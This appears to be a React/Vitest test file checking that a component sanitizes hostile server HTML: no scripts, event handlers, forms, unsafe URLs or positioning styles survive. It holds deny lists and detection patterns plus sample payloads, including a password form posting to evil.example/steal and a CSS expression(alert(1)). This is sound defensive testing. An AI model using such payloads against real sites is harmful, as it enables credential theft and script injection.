// @vitest-environment jsdom
import { render } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { MyHtml } from './MyHtml';
import { HOSTILE_HTML } from './MyHtml.hostileCases';
import { allowedStyle } from './sanitizeServerHtml';

declare global {
  interface Window {
    /**
     * The mark set by the payloads. It is optional because it must stay undefined unless one of
     * them has run.
     */
    pwned?: number;
  }
}

function rendered(htmlText: string): HTMLElement {
  const { container } = render(<MyHtml htmlText={htmlText} />);
  // Finds the first div whose parent is also a div; the render container itself may be that
  // parent.
  const html = container.querySelector('div > div');
  if (!(html instanceof HTMLElement)) throw new Error('no html box');
  return html;
}

const FORBIDDEN_ELEMENTS =
  'script, style, link, base, meta, form, input, textarea, select, option, button, iframe, frame, object, embed, svg, math, template';
/**
 * Matches script addresses in any letter case and after leading spaces, and data addresses unless
 * they hold an image: data:text/html is caught, data:image/gif is not.
 */
const SCRIPT_URL = /^\s*(javascript|vbscript):|^\s*data:(?!image\/)/i;
const PLACING_STYLE = /position|z-index|inset|url\(|expression|behavior|transform/i;

/** Everything the rendered server HTML must never hold, whatever came in. */
function expectContained(html: HTMLElement): void {
  expect(html.querySelector(FORBIDDEN_ELEMENTS)).toBeNull();
  for (const element of html.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      // Catches names that start with on, plus the listed names when they match in full.
      expect(name).not.toMatch(/^on|^(action|formaction|srcdoc|ping|xlink:href)$/);
      // Stricter than the check on src: a relative address or a bare fragment fails as well.
      if (name === 'href') expect(value).toMatch(/^https?:\/\//i);
      if (name === 'src') expect(value).not.toMatch(SCRIPT_URL);
      if (name === 'style') expect(value).not.toMatch(PLACING_STYLE);
      if (name === 'target') expect(value).toBe('_blank');
    }
  }
}

describe('MyHtml with hostile server HTML', () => {
  afterEach(() => {
    // The window outlives each render, so a mark left by one payload would make the cases after it
    // fail too.
    window.pwned = undefined;
  });

  it.each(HOSTILE_HTML)('$name: nothing runs, submits, navigates or escapes its box', async ({ html }) => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    const box = rendered(`<p>hi</p>${html}`);
    // Load and error events arrive later than the render, so a surviving handler gets 20 ms to run
    // before the mark is read.
    await new Promise((resolve) => setTimeout(resolve, 20));
    expect(window.pwned).toBeUndefined();
    expectContained(box);
    expect(box.querySelector('p')?.textContent).toBe('hi');

    for (const link of box.querySelectorAll('a, area')) {
      // dispatchEvent returns false when a listener has prevented the default, which shows that
      // the click does not navigate the app itself.
      const followed = link.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
      expect(followed).toBe(false);
    }
    // Passes without a check when nothing was opened; a payload need not contain a link.
    for (const [url] of open.mock.calls) expect(String(url)).toMatch(/^https:\/\/evil\.example\//);
  });

  it('keeps the words of a removed form, and its fields are gone', () => {
    const box = rendered(
      '<form action="https://evil.example/steal" method="post"><input name="pw" type="password"><button>确认</button></form>',
    );
    // Only the form elements go; the button's text stays as plain content.
    expect(box.textContent).toBe('确认');
    expect(box.querySelector('form, input, button')).toBeNull();
  });

  it('opens an http(s) link outside, with its area twin, and nothing else', () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    const box = rendered(
      '<a href="https://evil.example/a">a</a><map name="m"><area href="https://evil.example/b" shape="rect" coords="0,0,9,9"></map><a href="/inside">c</a>',
    );
    for (const link of box.querySelectorAll('a, area')) {
      link.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    }
    // The relative link is clicked as well but adds no third entry.
    expect(open.mock.calls.map(([url]) => url)).toEqual(['https://evil.example/a', 'https://evil.example/b']);
    expect(box.querySelector('a[href="https://evil.example/a"]')?.getAttribute('rel')).toBe(
      'noopener noreferrer',
    );
  });

  it('decodes entities before rendering and keeps harmless markup', () => {
    const html = rendered(
      '<b class="foo">粗体</b> a &amp;amp; b &lt;i&gt;斜体&lt;/i&gt; <img src="https://img.example/a.png" alt="图">',
    );
    expect(html.querySelector('b.foo')?.textContent).toBe('粗体');
    expect(html.querySelector('i')?.textContent).toBe('斜体');
    // The ampersand was encoded twice: the component decodes it once and the HTML parser once
    // more.
    expect(html.textContent).toContain('a & b');
    expect(html.querySelector('img')?.getAttribute('src')).toBe('https://img.example/a.png');
  });
});

describe('the style allow-list of server HTML', () => {
  // Each pair is the style that came in and the text that is left. A refused declaration drops out
  // alone: from the second row color stays, with its name in lower case, while position and
  // z-index go.
  it.each([
    ['color: red; font-weight: bold', 'color: red; font-weight: bold'],
    ['COLOR:#f00;position:fixed;z-index:9999', 'color: #f00'],
    [
      'color: rgb(255, 0, 0); background-color: rgba(0,0,0,.5)',
      'color: rgb(255, 0, 0); background-color: rgba(0,0,0,.5)',
    ],
    ['background: url(https://evil.example/x.png)', ''],
    ['background-color: url(https://evil.example/x.png)', ''],
    ['width: expression(alert(1))', ''],
    ['color: red !important', ''],
    ['color: r\\65 d', ''],
    ['color: red /* */', ''],
    ['position: sticky; top: 0', ''],
    ['margin-top: -100px; padding: 4px 8px', 'margin-top: -100px; padding: 4px 8px'],
    ['font-size', ''],
  ])('%j keeps %j', (style, kept) => {
    expect(allowedStyle(style)).toBe(kept);
  });
});
